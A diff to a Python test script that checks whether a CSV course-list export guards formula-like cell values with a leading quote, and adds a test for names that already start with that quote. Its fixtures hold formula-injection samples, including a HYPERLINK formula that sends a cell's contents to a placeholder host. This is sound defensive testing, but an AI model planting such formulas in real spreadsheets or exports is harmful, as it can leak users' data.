@@ -20,11 +20,15 @@ AWKWARD = ('S\n1\n"甲", 乙學院\n1\n功課, "一"學系\n2\n許功\n 空白 \
 FORMULAS = ('S\n1\n=學院\n0\n1\n@研究所\n3\n-老師\n+老師\n\t=老師\n2\n'
             '=HYPERLINK("http://x/?d="&A2,"按")\n-C1\n-93\n-2\n-老師\n'
             '\r+課\n@C2\n94\n2\n\t=老師\n0\n')
+# A name that begins with the guard itself, beside the formula it would pass for.
+QUOTED = ('S\n1\nC\n1\nD\n0\n2\n=HYPERLINK("x")\nK1\n1\n1\nT\n'
+          '\'=HYPERLINK("x")\nK2\n1\n1\nT\n0\n')
 
 
 def shown(text):
-    """A text cell as the export writes it: behind a ' where it would start a formula."""
-    return "'" + text if text[:1] in ('=', '+', '-', '@', '\t', '\r') else text
+    """A text cell as the export writes it: behind a ' where it would start a formula, or where
+    it starts with a ' itself, so that dropping one leading ' gives every name back."""
+    return "'" + text if text[:1] in ('=', '+', '-', '@', '\t', '\r', "'") else text
 
 
 def read_list(data):
@@ -98,7 +102,8 @@ def main():
     program, sample = os.path.realpath(sys.argv[1]), sys.argv[2]
     with open(sample, 'rb') as f:
         lists = {'the sample': f.read(), 'awkward names': AWKWARD.encode('cp950'),
-                 'names like formulas': FORMULAS.encode('cp950')}
+                 'names like formulas': FORMULAS.encode('cp950'),
+                 'a name that begins with the guard': QUOTED.encode('cp950')}
     for title, data in lists.items():
         with tempfile.TemporaryDirectory() as folder:
             with open(os.path.join(folder, 'vemo2.txt'), 'wb') as f:
@@ -113,6 +118,12 @@ def main():
                             print('  expected %s\n  exported %s' % (want, have))
                             break
                     return 1
+            # One rule gives every name back: drop one leading '.
+            plain = [[c[1:] if c[:1] == "'" else c for c in row] for row in courses[1:]]
+            names = [row[3] for row in plain]
+            if len(set(names)) != len(names) and title != 'the sample':
+                print('FAIL: %s: two names export as one cell' % title)
+                return 1
             print('export: %s read back by csv: %d courses, %d teachers' %
                   (title, len(courses) - 1, len(teachers) - 1))
     return 0
